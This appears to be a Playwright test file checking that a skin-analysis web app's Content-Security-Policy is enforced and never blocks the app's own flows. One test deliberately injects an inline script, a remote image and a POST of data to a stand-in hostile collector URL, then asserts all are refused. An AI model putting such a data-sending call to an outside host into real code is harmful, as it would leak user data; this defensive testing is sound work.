// The page's Content-Security-Policy: present in the build, enforced (an injected inline script,
// a remote image and a call to an unknown host are refused), and never in the way of the app
// itself: intro, sign-in, the cropper, an analysis, the shop action, the history, the photo
// viewer and a restart run without a single violation.
//
// The browser says it is Chrome on Android, as the Android WebView and a phone do: the
// Firebase Auth SDK treats mobile browsers differently (it used to load a Google script there).

import { waitForAiKey } from './support/app';
import { expect, test } from './support/fixtures';
import {
  expectResult,
  goBack,
  home,
  recordConsole,
  SAMPLE_TITLE,
  SKIN_PHOTO,
  topScreen,
} from './support/flows';
import { recordPolicyViolations } from './support/page_watch';

const ANDROID_CHROME =
  'Mozilla/5.0 (Linux; Android 14; Pixel 8) AppleWebKit/537.36 (KHTML, like Gecko) Chrome/138.0.0.0 Mobile Safari/537.36';

test.use({ userAgent: ANDROID_CHROME, serviceWorkers: 'allow' });

declare global {
  interface Window {
    __inlineScriptRan?: boolean;
  }
}

const policyLines = (lines: string[]) =>
  lines.filter((line) => /Content Security Policy|Refused to/i.test(line));

test('the policy is in the page and refuses inline script, remote images and unknown hosts', async ({
  page,
}) => {
  const violations = await recordPolicyViolations(page);
  await page.goto('/');
  await expect(page.getByRole('button', { name: 'Analyze My Skin' })).toBeVisible();

  const meta = page.locator('meta[http-equiv="Content-Security-Policy"]');
  await expect(meta).toHaveAttribute('content', /script-src 'self' 'wasm-unsafe-eval'(;|$)/);
  // A policy in a meta element covers only what comes after it: nothing may come before it
  // but the charset.
  const before = await page.evaluate(() => {
    const names: string[] = [];
    for (const element of Array.from(document.head.children)) {
      if (element.getAttribute('http-equiv') === 'Content-Security-Policy') return names;
      names.push(element.outerHTML);
    }
    return null;
  });
  expect(before).toEqual(['<meta charset="UTF-8">']);

  const outcome = await page.evaluate(async () => {
    const script = document.createElement('script');
    script.textContent = 'window.__inlineScriptRan = true';
    document.head.appendChild(script);

    const image = new Image();
    const imageLoaded = new Promise<string>((resolve) => {
      image.onload = () => resolve('loaded');
      image.onerror = () => resolve('refused');
    });
    image.src = 'https://hostile.example/pixel.png';
    document.body.appendChild(image);

    let fetched: string;
    try {
      await fetch('https://hostile.example/collect', { method: 'POST', body: 'x' });
      fetched = 'sent';
    } catch {
      fetched = 'refused';
    }
    await new Promise((resolve) => setTimeout(resolve, 200));
    return { inline: window.__inlineScriptRan === true, image: await imageLoaded, fetched };
  });
  expect(outcome).toEqual({ inline: false, image: 'refused', fetched: 'refused' });
  await expect
    .poll(() => violations.map((violation) => violation.directive).sort())
    .toEqual(['connect-src', 'img-src', 'script-src-elem']);
});

test('intro, analysis, shop, history, photo viewer and a restart run without a violation', async ({
  page,
  context,
}) => {
  const opened: string[] = [];
  await context.route('https://global.oliveyoung.com/**', (route) => {
    opened.push(route.request().url());
    return route.fulfill({ contentType: 'text/html', body: '<title>Olive Young</title>' });
  });
  const violations = await recordPolicyViolations(page);
  const lines = recordConsole(page);
  const remoteRequests: string[] = [];
  page.on('request', (request) => {
    if (!/^(http:\/\/127\.0\.0\.1:|data:|blob:)/.test(request.url())) {
      remoteRequests.push(request.url());
    }
  });

  // First start: the intro with its video, then the home screen.
  await page.goto('/');
  await page.getByRole('button', { name: 'Analyze My Skin' }).click();
  await waitForAiKey(page);

  // A gallery photo through the cropper, analysed.
  const chooser = page.waitForEvent('filechooser');
  await home(page).galleryLarge.click();
  await (await chooser).setFiles(SKIN_PHOTO);
  const cropScreen = page.getByRole('dialog', { name: 'Edit Image' });
  await expect(cropScreen).toBeVisible();
  await cropScreen.getByRole('button', { name: 'Done' }).click();
  await expectResult(page);

  // The shop action opens the store in a new page.
  const popup = page.waitForEvent('popup');
  await topScreen(page).getByRole('button', { name: /Shop/ }).first().click();
  await (await popup).close();
  expect(opened).toHaveLength(1);

  // The history entry, its detail and the photo viewer.
  await goBack(page);
  const entry = home(page).entries.first();
  await expect(entry).toContainText(SAMPLE_TITLE);
  await entry.click();
  await expectResult(page);
  await page.getByRole('button', { name: 'View scanned photo' }).click();
  await expect(page.getByRole('img', { name: 'Scanned photo' })).toBeVisible();
  await goBack(page);
  await goBack(page);

  // A restart, with the service worker registered by its own script file.
  await expect
    .poll(() =>
      page.evaluate(async () => (await navigator.serviceWorker.getRegistrations()).length),
    )
    .toBe(1);
  await page.reload();
  await expect(home(page).entries).toHaveCount(1);
  await entry.click();
  await expectResult(page);

  expect(violations).toEqual([]);
  expect(policyLines(lines)).toEqual([]);
  // Only the services the policy names were even tried: Remote Config, which has no local
  // stand-in, and the store page the shop action opened.
  const hosts = new Set(remoteRequests.map((url) => new URL(url).origin));
  hosts.delete('https://global.oliveyoung.com');
  expect([...hosts].sort()).toEqual(['https://firebaseinstallations.googleapis.com'].sort());
});
